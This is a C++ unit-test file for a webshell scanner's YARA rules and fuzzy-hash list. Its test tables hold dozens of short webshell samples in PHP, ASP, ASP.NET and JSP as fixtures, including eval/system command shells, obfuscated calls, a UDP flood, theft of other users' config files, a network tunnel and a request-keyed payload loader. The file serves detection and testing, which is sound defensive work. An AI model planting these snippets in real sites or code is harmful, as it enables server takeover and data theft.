// The shipped detection content: the compiled rule set inside "shell.rule" and the
// fuzzy-hash list "ssdeep.rule", as the scanner loads them.
#include <gtest/gtest.h>
#include <yara.h>

#include <algorithm>
#include <filesystem>
#include <memory>
#include <string>
#include <vector>

#include "qx_settings.h"
#include "resources/resources.h"
#include "rules/rule_container.h"
#include "rules/ssdeep.h"
#include "support/test_support.h"

namespace qx::rules {
namespace {

// Lets unique_ptr release the rules through libyara, which allocated them; plain delete would be
// wrong for this type.
struct RulesDelete {
  void operator()(YR_RULES* r) const { yr_rules_destroy(r); }
};
// Plays the same part for a compiler, so that an assertion leaving the test early still frees it.
struct CompilerDelete {
  void operator()(YR_COMPILER* c) const { yr_compiler_destroy(c); }
};

// Read position in a string that the cursor borrows. The string must stay alive and unchanged
// while libyara is reading, and pos never goes beyond its size.
struct ReadCursor {
  const std::string* data;
  size_t pos = 0;
};

// Works like fread for libyara's stream interface, but all or nothing: with 10 bytes left, a
// request for 3 items of 4 bytes returns 0 and moves nothing, although two items would fit.
size_t ReadFromString(void* ptr, size_t size, size_t count, void* user_data) {
  auto* c = static_cast<ReadCursor*>(user_data);
  const size_t want = size * count;
  // Comparing with the remaining length avoids an overflow that pos + want could run into. The
  // subtraction cannot wrap, as pos stays within the data.
  if (want == 0 || c->data->size() - c->pos < want) return 0;
  std::copy_n(c->data->data() + c->pos, want, static_cast<char*>(ptr));
  c->pos += want;
  return count;
}

// What the tests need from one rule, copied out of libyara's structures. The numeric defaults are
// values that no valid rule has, so a missing "handle" or "decode" key fails the checks for 0 or 1
// instead of passing as a real setting.
struct RuleInfo {
  std::string name;
  std::string description;
  std::string lang;
  // Differs from the -1 that the case tables use for "no rule may match".
  int64_t handle = -2;
  int64_t decode = -1;
  int strings_seen = 0;  // metadata keys of string kind among the required ones
};

// Loads the shipped rule set the way a scan needs it and offers lookups on it. gtest creates a new
// fixture object for each test, so each one decrypts and loads its own copy, while the library
// itself is initialised once for the whole suite.
class RuleSetTest : public ::testing::Test {
 protected:
  // libyara must be initialised before any rules are loaded, and this hook runs ahead of the first
  // SetUp.
  static void SetUpTestSuite() { ASSERT_EQ(yr_initialize(), ERROR_SUCCESS); }
  // Runs after the last fixture object is gone, so no loaded rules are left when the library shuts
  // down.
  static void TearDownTestSuite() { yr_finalize(); }

  // Goes from resource to container to compiled rules to a loaded YR_RULES. Each step asserts,
  // because the next one would work on a missing result; a fatal failure in SetUp also keeps the
  // test body from running.
  void SetUp() override {
    Result<std::string> container = resources::ReadAll("shell.rule");
    ASSERT_TRUE(container.ok()) << container.status().ToString();
    Result<std::string> compiled = ruleDecrypt(std::string_view(*container));
    ASSERT_TRUE(compiled.ok()) << compiled.status().ToString();
    compiled_ = *compiled;
    // The cursor points into the member, so compiled_ has to be filled before this line and left
    // alone until the load is done.
    ReadCursor cursor{&compiled_};
    YR_STREAM stream{};
    stream.user_data = &cursor;
    stream.read = ReadFromString;
    YR_RULES* raw = nullptr;
    ASSERT_EQ(yr_rules_load_stream(&stream, &raw), ERROR_SUCCESS);
    // Ownership passes to rules_ only after the load has succeeded. From here the deleter frees
    // the rules when the fixture is destroyed.
    rules_.reset(raw);
  }

  // Copies the rules out in the order in which they are stored in the compiled set. The ordering
  // test depends on that, so do not sort or filter the result here.
  std::vector<RuleInfo> Rules() const {
    std::vector<RuleInfo> out;
    YR_RULE* rule;
    yr_rules_foreach(rules_.get(), rule) {
      RuleInfo info;
      info.name = rule->identifier;
      YR_META* meta;
      yr_rule_metas_foreach(rule, meta) {
        const std::string key = meta->identifier;
        // The type decides which member of the meta entry is meaningful: integer is read only for
        // integer entries and string only for string entries. A "handle" written as text would
        // thus leave the default in place.
        if (meta->type == META_TYPE_INTEGER) {
          if (key == "handle") info.handle = meta->integer;
          if (key == "decode") info.decode = meta->integer;
        } else if (meta->type == META_TYPE_STRING) {
          if (key == "description") info.description = meta->string;
          if (key == "lang") info.lang = meta->string;
          // The keys that each rule must carry as text. "parttern" has to stay spelled this way,
          // because it is compared literally with the key in the rules. Adding or removing a key
          // here also changes the count of 6 that the metadata test expects.
          for (const char* k : {"description", "lang", "author", "date", "parttern", "tag"}) {
            // An empty string does not count, so a key that is present but blank is treated like a
            // missing one.
            if (key == k && meta->string[0] != '\0') ++info.strings_seen;
          }
        }
      }
      out.push_back(info);
    }
    return out;
  }

  // The deciding rule for a buffer, as the matcher takes it: fast mode, first match.
  std::string FirstMatch(const std::string& text) const {
    std::string first;
    // The lambda captures nothing, which is what allows it to be passed as a C callback. The
    // result travels through the user pointer instead.
    auto callback = [](YR_SCAN_CONTEXT*, int message, void* data, void* user) -> int {
      if (message == CALLBACK_MSG_RULE_MATCHING) {
        auto* out = static_cast<std::string*>(user);
        // libyara reports matches in rule order, so the first name stored belongs to the earliest
        // matching rule. Later matches find the string filled and leave it alone.
        if (out->empty()) *out = static_cast<YR_RULE*>(data)->identifier;
      }
      return CALLBACK_CONTINUE;
    };
    // The last argument, 0, sets no time limit. If nothing matches, first stays empty, which
    // callers take as a clean verdict.
    EXPECT_EQ(yr_rules_scan_mem(rules_.get(), reinterpret_cast<const uint8_t*>(text.data()), text.size(),
                                SCAN_FLAGS_FAST_MODE, callback, &first, 0),
              ERROR_SUCCESS);
    return first;
  }

  // A named text and the handle of the rule that must decide it (-1: none may match).
  struct LookalikeCase {
    // Shown through SCOPED_TRACE when the case fails, so it should identify the sample by itself.
    const char* what;
    const char* text;
    int handle;
  };

  // Takes the table by reference to an array, so N is deduced and a table can grow without a
  // separate count. Each text is scanned by itself, and the handle of its first matching rule is
  // compared with the expected one.
  template <size_t N>
  void ExpectDeciding(const LookalikeCase (&cases)[N]) const {
    for (const LookalikeCase& c : cases) {
      SCOPED_TRACE(c.what);
      const std::string first = FirstMatch(c.text);
      // A negative handle demands that no rule at all matches, not even a suspicious one.
      if (c.handle < 0) {
        EXPECT_EQ(first, "");
        continue;
      }
      // Without a match there is no rule to look up. The fatal assertion leaves this helper, so
      // the remaining cases of the table are not run.
      ASSERT_FALSE(first.empty());
      EXPECT_EQ(Info(first).handle, c.handle) << first;
    }
  }

  // Builds the complete list again for each lookup, which is acceptable for test tables but slow
  // in a larger loop. An unknown name gives a default RuleInfo, whose handle of -2 equals none of
  // the expected values.
  RuleInfo Info(const std::string& name) const {
    for (const RuleInfo& r : Rules()) {
      if (r.name == name) return r;
    }
    return {};
  }

  // Backs the cursor that SetUp hands to libyara.
  std::string compiled_;
  std::unique_ptr<YR_RULES, RulesDelete> rules_;
};

TEST_F(RuleSetTest, EveryRuleCarriesTheMetadataTheMatcherReads) {
  const std::vector<RuleInfo> rules = Rules();
  // A lower limit on the size, so that an empty or badly cut rule set cannot pass by giving the
  // loop below nothing to check.
  ASSERT_GT(rules.size(), 50u);
  for (const RuleInfo& r : rules) {
    EXPECT_TRUE(r.handle == 1 || r.handle == 0) << r.name << " handle " << r.handle;
    EXPECT_TRUE(r.decode == 0 || r.decode == 1) << r.name << " decode " << r.decode;
    // Six is the number of text keys that Rules looks for, each of them present and not blank.
    EXPECT_EQ(r.strings_seen, 6) << r.name << " lacks a text metadata key";
    // Suspicious rules say so; black rules do not.
    const bool says_suspicious = r.description.rfind("疑似", 0) == 0;
    // Comparing the two truth values checks both directions: a suspicious rule without the prefix
    // fails, and so does a black rule that has it.
    EXPECT_EQ(says_suspicious, r.handle == 0) << r.name << ": " << r.description;
  }
}

// Walks the set once with two flags that are set and never cleared. Handles 1, 1, 0, 0 followed by
// decode rules pass, while 1, 0, 1 fails at the third rule.
TEST_F(RuleSetTest, PreciseRulesComeBeforeBroadOnesAndDecodedOutputRulesLast) {
  // The first matching rule decides: a suspicious rule ahead of a black one would demote
  // a shell, and a decode rule ahead of anything would whiten a plain .php scan.
  bool seen_suspicious = false;
  bool seen_decode = false;
  for (const RuleInfo& r : Rules()) {
    if (r.decode == 1) {
      seen_decode = true;
      // The handle of a decode rule is not checked, so black and suspicious ones may be mixed in
      // that last group.
      continue;
    }
    EXPECT_FALSE(seen_decode) << r.name << " follows a decode rule";
    if (r.handle == 0) seen_suspicious = true;
    if (r.handle == 1) {
      EXPECT_FALSE(seen_suspicious) << r.name << " follows a suspicious rule";
    }
  }
  // Both kinds must have occurred; without them the order checks above would hold for lack of
  // anything to compare.
  EXPECT_TRUE(seen_suspicious);
  EXPECT_TRUE(seen_decode);
}

TEST_F(RuleSetTest, RuleVersionIsTheBuildSetting) {
  bool found = false;
  // The table has no stored length here and ends with a null entry, which the macro recognises.
  for (YR_EXTERNAL_VARIABLE* e = rules_->ext_vars_table; !EXTERNAL_VARIABLE_IS_NULL(e); ++e) {
    if (std::string(e->identifier) != "rule_version") continue;
    found = true;
    EXPECT_EQ(e->type, EXTERNAL_VARIABLE_TYPE_INTEGER);
    // The compiled set carries the version as an external variable. It must equal the build
    // setting, so raising one without rebuilding the other fails here.
    EXPECT_EQ(e->value.i, settings::kRuleVersion);
  }
  // Catches a set compiled without the variable, for which the loop would check nothing.
  EXPECT_TRUE(found);
}

TEST_F(RuleSetTest, SmallSamplesGetTheirVerdict) {
  struct Case {
    const char* text;
    int handle;  // -1: no rule matches
    int decode;  // -1: either
  };
  // Each row is a short sample with the expected handle and decode value of its first matching
  // rule. In the rows with handle -1 the decode column has no effect, because the loop moves on
  // before comparing it.
  const Case cases[] = {
      {"<?php @eval($_POST['cmd']);?>", 1, 0},
      {"<?php $f = $_GET['f']; $f($_POST['a']); ?>", 1, 0},
      {"<?php system($_REQUEST['c']); ?>", 1, 0},
      {"<?php $k=str_replace('x','','axsxsxexrxt');$k($_POST['p']);?>", 1, 0},
      {"<%eval request(\"pass\")%>", 1, 0},
      {"<%@ Page Language=\"Jscript\"%><%eval(Request.Item[\"z\"],\"unsafe\");%>", 1, 0},
      {"<% Process p = Runtime.getRuntime().exec(request.getParameter(\"cmd\")); %>", 1, 0},
      // What the deep decoder prints: the source rules know some of these lines, the
      // decode rules know the rest.
      {"<?php eval($_POST[\"cmd\"]);\n", 1, -1},
      {"<?php x\n$$_GET[\"a\"]()\n", 1, -1},
      {"<?php ok\npreg_replace(\"pattern,$_POST[\"x\"],abc\")\n", 1, 1},
      // Ordinary application code stays clean.
      {"<?php $name = htmlspecialchars($_POST['name']); echo \"Hello $name\"; ?>", -1, 0},
      {"<?php $rows = $db->query('SELECT * FROM t'); foreach ($rows as $r) echo $r['id']; ?>", -1, 0},
      {"<% Set rs = conn.Execute(\"select * from news\") %>", -1, 0},
  };
  for (const Case& c : cases) {
    const std::string first = FirstMatch(c.text);
    if (c.handle < 0) {
      EXPECT_EQ(first, "") << c.text;
      continue;
    }
    // Stops the whole test at the first sample that should match and does not, since Info needs a
    // rule name.
    ASSERT_FALSE(first.empty()) << c.text;
    const RuleInfo info = Info(first);
    EXPECT_EQ(info.handle, c.handle) << c.text << " -> " << first;
    // For samples that either a source rule or a decode rule may decide, the table says -1 and
    // just the handle counts.
    if (c.decode >= 0) {
      EXPECT_EQ(info.decode, c.decode) << c.text << " -> " << first;
    }
  }
}

// Each pair differs in behaviour, not in wording: application code that only looks like a
// shell (framework idioms, validated paths, console scripts) against the shell behaviour.
TEST_F(RuleSetTest, BehaviourDecidesNotLookalikeCode) {
  // Most rows come in pairs that share their vocabulary and differ in what the code does. For
  // example, file_put_contents on a request path expects 1, but the same statement behind a
  // preg_match check of that path expects -1. A change to a rule should be tried against both
  // halves, because widening it for one tends to break the other. Handle 0 marks behaviour that is
  // reported as suspicious. In the raw strings, line breaks belong to the sample.
  const LookalikeCase cases[] = {
      {"request spread into array_merge", "<?php $_REQUEST = array_merge(...$_REQUEST); return 'a'.'b';", -1},
      {"request spread into a callback taker", "<?php usort(...$_GET);", 1},
      {"object of a request-named class", "<?php $class = $_GET['type']; $obj = new $class ($_GET['id']);", -1},
      {"write to a path checked by a pattern",
       "<?php if (! preg_match('/^layouts\\/[a-z0-9_-]+\\.html$/i', $_GET['file'])) die();\n"
       "file_put_contents($_GET['file'], $_POST['body']);",
       -1},
      {"write to a request path", "<?php file_put_contents($_GET['file'], $_POST['body']);", 1},
      {"cast of a request value", "<?php $ids = (array) ($_POST['id'] ? $_POST['id'] : $_GET['id']); echo count($ids);",
       -1},
      {"request value called", "<?php $f = 'sys'; ($f . 'tem') ($_POST['c']);", 1},
      {"middleware calling its next handler",
       "<?php\nnamespace App\\Http;\nclass M { function handle($request, $next) {\n"
       "  $request->merge(['ua' => $_SERVER['HTTP_USER_AGENT']]); return $next($request); } }",
       -1},
      {"installer connecting with form fields",
       "<?php $c = mysqli_connect($_GET['db_host'], $_GET['db_user'], $_GET['db_pass']);\n"
       "mysqli_multi_query($c, file_get_contents('data/install.sql')); touch('install.lock');",
       -1},
      {"database login and query from the request",
       "<?php $c = mysql_connect($_POST['host'], $_POST['user'], $_POST['pass']); mysql_query($_POST['sql']);", 1},
      {"console script running a fixed command",
       "<?php\nif (PHP_SAPI !== 'cli') die('Must be run from the command line.');\nsystem('chmod 777 cache');", -1},
      {"packed names without a call",
       "<?php "
       "${\"\\x47\\x4cOB\\x41\\x4cS\"}[\"ab\"]=\"url\";${${\"GLOBALS\"}[\"ab\"]}=rtrim($_SERVER[\"DOCUMENT_ROOT\"],\"/"
       "\");",
       -1},
      {"packed names called", "<?php ${\"\\x47\\x4cOB\\x41\\x4cS\"}[\"ab\"]=\"\\x73ystem\";${\"GLOBALS\"}[\"ab\"]($x);",
       1},
      {"download page confined to its folder",
       "<%\nfilename=Request(\"filename\")\nfilename=Replace(filename,\"..\",\"\")\n"
       "Set fso = Server.CreateObject(\"Scripting.FileSystemObject\")\nSet f = fso.GetFile(strFile)\n%>",
       -1},
      {"XMLEncoder writing a bean",
       "<% java.beans.XMLEncoder e = new java.beans.XMLEncoder(response.getOutputStream()); %>", -1},
      {"XMLDecoder reading the request",
       "<%@ page import=\"java.beans.XMLDecoder\" %><% XMLDecoder d = new XMLDecoder(request.getInputStream());\n"
       "Object o = d.readObject(); %>",
       1},
      {"P/Invoke process creation",
       "<%@ Page Language=\"C#\" %><script runat=\"server\">[System.Runtime.InteropServices.DllImport(\"kernel32\")]\n"
       "static extern int WinExec(string c, int s);\nvoid Page_Load(object o, EventArgs e) { "
       "WinExec(Request.Form[\"c\"], 0); }"
       "</script>",
       1},
      {"compiling request code",
       "<%@ Page Language=\"C#\" %><% var p = new Microsoft.CSharp.CSharpCodeProvider();\n"
       "var r = p.CompileAssemblyFromSource(new System.CodeDom.Compiler.CompilerParameters(), Request.Form[\"code\"]); "
       "%>",
       1},
      {"PowerShell fed by the request",
       "<%@ Page Language=\"C#\" %><% var ps = System.Management.Automation.PowerShell.Create();\n"
       "ps.AddScript(Request[\"s\"]); ps.Invoke(); %>",
       1},
      {"header-driven tunnel",
       "<?php $m = $_SERVER['HTTP_X_STATUS']; $s = null;\n"
       "if ($m == \"CONNECT\") { $s = stream_socket_client('tcp://' . $_SERVER['HTTP_X_HOST']); }\n"
       "elseif ($m == \"READ\") { echo fread($s, 512); } elseif ($m == \"FORWARD\") { fwrite($s, 'x'); }\n"
       "elseif ($m == \"DISCONNECT\") { fclose($s); }",
       1},
      {"mail client socket",
       "<?php $fp = fsockopen('mail.example.com', 25); fwrite($fp, \"HELO x\\r\\n\"); echo fgets($fp);", -1},
      {"UDP flood at a request target",
       R"(<?php ignore_user_abort(true); $host = $_GET['ip']; $out = str_repeat('X', 65000);
while (time() < $end) { $fp = fsockopen("udp://$host", rand(1, 65000)); fwrite($fp, $out); fclose($fp); })",
       1},
      {"log lines sent over UDP", R"(<?php $fp = fsockopen("udp://" . $host, 514); fwrite($fp, $line); fclose($fp);)",
       -1},
      {"other users' site settings collected",
       R"(<?php $passwd = fopen('/etc/passwd', 'r'); while ($l = fgets($passwd)) { $u = strtok($l, ':');
$dir = "/home/$u/public_html/"; foreach (array('wp-config.php', 'configuration.php') as $f) echo file_get_contents($dir . $f); })",
       1},
      {"form field run through register_globals",
       R"(<form method="POST"><textarea name="cmd"></textarea></form><?php $cmd = stripslashes($cmd); system($cmd); ?>)",
       1},
      {"function picked at run time runs a command line",
       R"(<?php if ($fe == "") $fe = "passthru"; $fe("$cmd 2>&1"); ?>)", 1},
      {"payload decrypted with a request key",
       R"(<?php $d = '...'; $k = isset($_POST['k']) ? $_POST['k'] : $_COOKIE['k']; for ($i = 0; $i < 9; $i++) {
$d[$i] = chr((ord($d[$i]) - ord($k[$i])) % 256); } if ($d = gzinflate($d)) { $f = create_function('', $d); $f(); })",
       1},
      {"function names kept as hex",
       R"(<?php $fc = array("7068705f756e616d65", "676574637764", "6368646972", "73797374656d");
function nhx($s) { $r = ''; for ($i = 0; $i < strlen($s); $i += 2) $r .= chr(hexdec($s[$i] . $s[$i + 1])); return $r; }
$fc[2](nhx($_GET['p']));)",
       1},
      {"array read back from var_export",
       R"(<?php $ua = $_SERVER["HTTP_USER_AGENT"]; $c = var_export($rows, true); $c = iconv('GBK', 'UTF-8', $c);
eval("\$c = $c;"); return $c;)",
       -1},
      {"upload checked against a list and renamed",
       R"(<?php $name = $_FILES["addr"]["name"]; $ext = pathinfo($name, PATHINFO_EXTENSION); if ($ext == 'mp3') {
move_uploaded_file($_FILES["addr"]["tmp_name"], 'upload/' . date('YmdHis') . '.mp3'); } ?>
<form method="post" enctype="multipart/form-data"><input type="file" name="addr"></form>)",
       -1},
      {"style sheet editor saving to its fixed file",
       R"(<?php $css = TEMPLATES . $dir . '/style.css'; $bak = CACHE . $dir . '-' . date('Ymd') . '.css';
if ($act == 'update') { file_put_contents($css, $_POST['desp']); if (!is_file($bak)) fopen($bak, "w"); }
?><form method="post"><textarea name="desp"></textarea></form>)",
       -1},
      {"security plugins' findings wiped",
       R"(<?php mysql_query("truncate " . DB_PRE . "wfIssues;"); mysql_query("truncate " . DB_PRE . "aiowps_global_meta;");)",
       1},
      {"plugin clearing its own table", R"(<?php $wpdb->query("TRUNCATE TABLE {$wpdb->prefix}wfIssues");)", -1},
      {"page printing a file-writing script for a remote include",
       R"(<?php $data = base64_encode(file_get_contents($infile));
echo "<?php file_put_contents(\"$outfile\", base64_decode(\"$data\")); ?>";)",
       1},
      {"installer printing a settings file", R"(<?php echo "<?php\n\$db_name = '" . addslashes($name) . "';\n";)", -1},
      {"include, then a function held in a variable", "<?php\ninclude \"1.php\";\n$fun();\n?>", 0},
      {"front controller", "<?php\nrequire 'vendor/autoload.php';\n$app->run();\n", -1},
      {"script location and visitor mailed away",
       R"(<?php $a = $_SERVER['HTTP_REFERER']; $b = $_SERVER['DOCUMENT_ROOT']; $c = $_SERVER['REMOTE_ADDR']; $d = $_SERVER['SCRIPT_FILENAME']; $e = $_SERVER['SERVER_NAME']; mail($to, $d, "$a $b $c $e");)",
       0},
      {"error report mailed to the administrator",
       R"(<?php mail(ADMIN_MAIL, 'Error', $msg . ' at ' . $_SERVER['REQUEST_URI'] . ' from ' . $_SERVER['REMOTE_ADDR']);)",
       -1},
      {"remote scripts at bare IP addresses, visitors told apart by user agent",
       R"(<?php $ua = $_SERVER['HTTP_USER_AGENT']; $proxies = array("http://198.51.100.7/proxy.php", "http://203.0.113.9/proxy.php");
if (stripos($ua, 'bot') !== false) echo file_get_contents($proxies[0] . '?u=' . urlencode($url));)",
       0},
      {"development endpoints on the loopback address",
       R"(<?php $ua = $_SERVER['HTTP_USER_AGENT']; $hooks = array('http://127.0.0.1/hook.php', 'http://127.0.0.1/ping.php');
echo file_get_contents($hooks[0]);)",
       -1},
      {"database page running the request's SQL",
       R"(<?php $c = mysqli_connect($host, $user, $pass); $t = mysqli_query($c, 'SHOW TABLES'); $sql = trim($_REQUEST['q']);
$r = mysqli_query($c, $sql); echo "DROP TABLE IF EXISTS `$name`;\n";)",
       0},
      {"search page of a database site", R"(<?php $c = mysqli_connect($host, $user, $pass); $q = $_GET['q'];
$r = mysqli_query($c, "SELECT id FROM posts WHERE title LIKE '%" . mysqli_real_escape_string($c, $q) . "%'");)",
       -1},
      {"file manager fed by register_globals",
       R"(<form method="post"><input name="dizin"><input name="sil"></form>
<? if ($sil > "") { unlink("$dizin/$sil"); } if ($klasor > "") { rmdir($klasor); } if ($yeni > "") { mkdir("$dizin/$yeni", 0777); }
if ($kaydet > "") { $f = fopen("$dizin/$kaydet", 'w'); fwrite($f, $icerik); fclose($f); } ?>)",
       0},
      {"file manager confined to the site root",
       R"(<?php $root = realpath(SITE_ROOT); $path = realpath($_GET['path']); if (strpos($path, $root) !== 0) exit;
foreach (scandir($path) as $f) echo $f;)",
       -1},
  };
  ExpectDeciding(cases);
}

// Server pages: the same pairing of a tool's behaviour with code that only looks like it.
TEST_F(RuleSetTest, PageToolsDecideNotLookalikePages) {
  // JSP, ASP.NET and classic ASP samples in the same form. The two upload rows show how narrow a
  // pair can be: they save the posted file with identical code, and the one extra line that
  // returns unless the extension is ".png" turns the expected 0 into -1. Adjacent string literals
  // join into one text, so a line break exists only where "\n" is written.
  const LookalikeCase cases[] = {
      {"serialized object carried by the page and read back",
       "<%@ page import=\"java.io.*\" %><% ObjectInputStream in = new ObjectInputStream(new ByteArrayInputStream(\n"
       "java.util.Base64.getDecoder().decode("
       "\"rO0ABXNyAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAA"
       "AAAAAAAAAAAAAAAAAAA\"))); in.readObject(); %>",
       1},
      {"session state read from a file",
       "<%@ page import=\"java.io.*\" %><% ObjectInputStream in = new ObjectInputStream(\n"
       "new FileInputStream(application.getRealPath(\"/WEB-INF/state.ser\"))); Object o = in.readObject(); %>",
       -1},
      {"subnet swept on requested ports",
       "<% String[] ports = request.getParameter(\"port\").split(\",\");\n"
       "for (int i = 1; i <= 255; i++) for (String p : ports) {\n"
       "  try { new java.net.Socket(net + i, Integer.parseInt(p)).close(); out.println(net + i + \":\" + p); }\n"
       "  catch (Exception e) {} } %>",
       0},
      {"colour table loop", "<% for (int i = 0; i < 256; i++) { out.print(\"<td>\" + i + \"</td>\"); } %>", -1},
      {"database client pointed at any server",
       "<%@ Page Language=\"C#\" %><script runat=\"server\">void Go(object s, EventArgs e) {\n"
       "var c = new SqlConnection(\"server=\" + txtHost.Text + \";uid=\" + txtUser.Text + \";pwd=\" + txtPass.Text);\n"
       "var d = new SqlDataAdapter(new SqlCommand(\"select * from \" + txtTable.Text, c)); }</script>",
       0},
      {"installer creating its database",
       "<%@ Page Language=\"C#\" %><script runat=\"server\">void Go(object s, EventArgs e) {\n"
       "var c = new SqlConnection(\"server=\" + txtHost.Text + \";uid=\" + txtUser.Text + \";pwd=\" + txtPass.Text);\n"
       "new SqlCommand(System.IO.File.ReadAllText(MapPath(\"~/setup/schema.sql\")), c).ExecuteNonQuery(); }</script>",
       -1},
      {"posted file kept under its own name beside the page",
       "<%@ Page Language=\"C#\" %><script runat=\"server\">void Page_Load(object s, EventArgs e) {\n"
       "HttpPostedFile f = Request.Files[0]; var dir = new System.IO.FileInfo(Request.PhysicalPath).DirectoryName;\n"
       "f.SaveAs(System.IO.Path.Combine(dir, System.IO.Path.GetFileName(f.FileName))); }</script>",
       0},
      {"image upload checked by extension",
       "<%@ Page Language=\"C#\" %><script runat=\"server\">void Page_Load(object s, EventArgs e) {\n"
       "HttpPostedFile f = Request.Files[0]; var dir = new System.IO.FileInfo(Request.PhysicalPath).DirectoryName;\n"
       "if (System.IO.Path.GetExtension(f.FileName) != \".png\") return;\n"
       "f.SaveAs(System.IO.Path.Combine(dir, System.IO.Path.GetFileName(f.FileName))); }</script>",
       -1},
      {"classic ASP database client pointed at the posted server",
       "<%\nDbServer = Trim(Request.Form(\"DBServer\"))\nDbPwd = Trim(Request.Form(\"PWD\"))\n"
       "s = \"Provider=SQLOLEDB.1;Server=\" & DbServer & \";Password=\" & DbPwd\n"
       "Set Conn = Server.CreateObject(\"ADODB.Connection\")\nConn.Open s\n%>",
       0},
      {"visitor text appended to the page's own file",
       "<%\nme = Request.ServerVariables(\"SCRIPT_NAME\")\nt = Server.HTMLEncode(Request.Form(\"t\"))\n"
       "Set fs = Server.CreateObject(\"Scripting.FileSystemObject\")\n"
       "Set f = fs.OpenTextFile(Server.MapPath(me), 8, True)\nf.WriteLine t\nf.Close\n%>",
       0},
      {"guest book appended to its data file",
       "<%\nme = Request.ServerVariables(\"SCRIPT_NAME\")\nbook = \"guests.txt\"\n"
       "Set fs = Server.CreateObject(\"Scripting.FileSystemObject\")\n"
       "Set f = fs.OpenTextFile(Server.MapPath(book), 8, True)\nf.WriteLine Request.Form(\"t\")\nf.Close\n%>"
       "<a href=\"<%=me%>\">back</a>",
       -1},
  };
  // Uses the same helper as the table of mainly PHP samples, so a missing match ends this table
  // early while a wrong handle lets it go on.
  ExpectDeciding(cases);
}

// Compiles the rule sources from the source tree instead of loading the packed set. It is a plain
// TEST without the fixture, so it has to initialise and finalise libyara itself.
TEST(RuleSourcesTest, CompileWithoutWarnings) {
  // The packer refuses warnings too; this names the offending source and line.
  ASSERT_EQ(yr_initialize(), ERROR_SUCCESS);
  YR_COMPILER* raw = nullptr;
  ASSERT_EQ(yr_compiler_create(&raw), ERROR_SUCCESS);
  // Takes ownership right after creation, so the assertion further down can leave the test without
  // leaking the compiler.
  std::unique_ptr<YR_COMPILER, CompilerDelete> compiler(raw);
  std::string messages;
  // The severity argument is left unnamed and ignored, so errors and warnings both land in
  // messages. That is why the check for an empty string at the end also covers warnings, which
  // add_string's error count does not include.
  yr_compiler_set_callback(
      compiler.get(),
      [](int, const char* file, int line, const YR_RULE*, const char* message, void* user) {
        *static_cast<std::string*>(user) +=
            std::string(file ? file : "?") + ":" + std::to_string(line) + ": " + message + "\n";
      },
      &messages);
  // External variables have to be defined before a source that uses them is compiled. The value
  // has no influence on this test, which compiles but scans nothing.
  yr_compiler_define_integer_variable(compiler.get(), "rule_version", 1);
  std::vector<std::filesystem::path> sources;
  for (const auto& e : std::filesystem::directory_iterator(test::SourceDir() / "rules" / "yara")) {
    if (e.path().extension() == ".yar") sources.push_back(e.path());
  }
  // directory_iterator returns entries in no particular order. Sorting makes the order of
  // compilation, and with it the collected messages, the same on each machine.
  std::sort(sources.begin(), sources.end());
  // Fails if the directory holds no .yar file, as otherwise the test would succeed without
  // compiling anything.
  ASSERT_FALSE(sources.empty());
  for (const auto& p : sources) {
    const std::string text = test::ReadFile(p);
    // The third argument is the namespace. Giving each source its own file name there keeps equal
    // rule names in two files from clashing. The return value is the number of errors.
    EXPECT_EQ(yr_compiler_add_string(compiler.get(), text.c_str(), p.filename().c_str()), 0) << messages;
  }
  EXPECT_EQ(messages, "");
  // The compiler must be destroyed before yr_finalize. Left to the end of the scope, the deleter
  // would run after the library had been shut down.
  compiler.reset();
  yr_finalize();
}

TEST(FuzzyListTest, RecordsAreNumberedInOrderWithLanguageAndCategory) {
  Result<std::string> text = resources::ReadAll("ssdeep.rule");
  ASSERT_TRUE(text.ok()) << text.status().ToString();
  Result<std::vector<SsdeepRecord>> records = LoadSsdeepRules(*text);
  ASSERT_TRUE(records.ok()) << records.status().ToString();
  // An empty list would satisfy the loop below without checking a single record.
  ASSERT_FALSE(records->empty());
  int64_t id = 0;
  for (const SsdeepRecord& r : *records) {
    // Numbers start at 1 and rise by one without gaps, in list order. Because id is raised in the
    // comparison itself, one skipped number makes the records after it fail too.
    EXPECT_EQ(r.SsdeepId, ++id);
    // The stored hash must parse as a fuzzy hash, so a damaged entry is noticed here by its text.
    EXPECT_TRUE(ParseSsdeep(r.Hash).ok()) << r.Hash;
    EXPECT_FALSE(r.Language.empty()) << r.SsdeepId;
    // The category is derived from the language: a Language of "php" requires "php webshell". The
    // field name is spelled Catagory in the record type and has to be used that way.
    EXPECT_EQ(r.Catagory, r.Language + " webshell") << r.SsdeepId;
  }
}

}  // namespace
}  // namespace qx::rules
